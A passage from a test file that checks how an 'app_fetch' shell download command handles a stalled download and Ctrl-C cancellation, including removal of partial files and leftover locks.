      await waitFor(() => readFileSync(join(root, 'stuck.status'), 'utf8') === '1\n', 'its status');
      // The status file is on disk before the terminal has read the message printed ahead of it.
      await shell.shows(red('app_fetch: download failed: no data for 4 s; given up'));
      expect(existsSync(join(root, 'stuck.bin'))).toBe(false);
      expect(locksLeft()).toEqual([]);
    });

    it('Ctrl-C stops the command and its download; the partial file is removed', async () => {
      const shell = startShell();
      await shell.shows('$ ');
      shell.type(`app_fetch ${base}/hold/cancelled cancelled.bin; echo "CANCEL-$?"\r`);
      await waitFor(
        () => holds.has('cancelled') && existsSync(join(root, 'cancelled.bin')),
        'the download to start',
      );
      shell.type('\x03');
      await waitFor(() => closed.includes('cancelled'), 'the app to drop the connection');
      await waitFor(() => !existsSync(join(root, 'cancelled.bin')), 'the partial file to go');
      expect(locksLeft()).toEqual([]);
      // bash runs the `echo` after an interrupted command only in a script; the prompt shows.
      expect(shell.terminal.text).not.toContain('CANCEL-0');
    });
  },
);
